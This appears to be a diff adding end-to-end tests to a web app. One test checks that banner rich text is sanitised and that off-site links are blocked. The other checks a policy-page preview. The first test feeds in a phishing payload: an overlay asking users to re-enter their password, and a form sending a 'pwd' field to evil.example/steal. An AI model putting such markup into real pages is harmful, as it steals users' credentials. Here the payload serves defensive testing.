@@ -35,6 +35,33 @@ describe('the banner page', () => {
     expect(await page.evaluate(() => (window as unknown as { hit?: number }).hit)).toBeUndefined()
   })
 
+  it('keeps a banner\'s HTML inside its box: no styles, layers or forms, and its links go through the app\'s checks', async () => {
+    s.service.model.banners.push({
+      id_: 'B9102',
+      type: '2',
+      url: '',
+      image: '',
+      content:
+        '<style>.shell-navbar{background:rgb(1,2,3)!important}</style>' +
+        '<div style="position:fixed;inset:0;z-index:9999;background:#fff" class="shell-modal">请重新输入密码</div>' +
+        '<form action="https://evil.example/steal" target="_top"><input name="pwd"><button>确定</button></form>' +
+        '<iframe src="https://evil.example/"></iframe>' +
+        '<p><a href="https://x.example/help" target="_top">帮助</a> <a href="http://evil.example/">外站</a></p>',
+    })
+    await page.goto(`${s.url}/pages/banner?id=B9102`)
+    const text = page.locator('.banner-rich-text')
+    await text.locator('a').first().waitFor()
+    expect(await text.locator('style, [style], [class], form, input, button, iframe').count()).toBe(0)
+    expect(await page.locator('.shell-navbar').evaluate((bar) => getComputedStyle(bar).backgroundColor)).not.toBe('rgb(1, 2, 3)')
+
+    await text.getByText('外站').click()
+    await expect.poll(() => page.locator('[data-test="modal"]').textContent()).toContain('该地址不安全，无法打开')
+    await page.locator('.shell-modal__button--confirm').click()
+    await text.getByText('帮助').click()
+    await expect.poll(() => new URL(page.url()).pathname).toBe('/pages/webview')
+    expect(new URL(page.url()).searchParams.get('url')).toBe('https://x.example/help')
+  })
+
   it('tells the user when the banner has no rich text', async () => {
     await page.goto(`${s.url}/pages/banner?id=B-none`)
     await expect.poll(() => page.locator('[data-test="modal"]').textContent()).toContain('该内容不存在或已下线')
@@ -62,5 +89,13 @@ describe('the policy pages', () => {
     await expect.poll(() => navTitle(page).textContent()).toContain('合作协议')
     expect(await page.locator('.policy-contract__title').textContent()).toBe('Talvoro商户服务合作协议')
     expect(await page.locator('[data-test="article"]').count()).toBe(9)
+  })
+
+  it('shows a preview of the agreement without the title bar, its own title kept', async () => {
+    await page.goto(`${s.url}/pages/policy/contract?preview=1`)
+    await page.locator('.policy-contract__title').waitFor()
+    await expect.poll(() => page.locator('.shell-navbar').count()).toBe(0)
+    expect(await page.locator('.policy-contract__title').textContent()).toBe('Talvoro商户服务合作协议')
+    expect(await page.locator('.shell-page').evaluate((el) => el.getBoundingClientRect().top)).toBe(0)
   })
 })
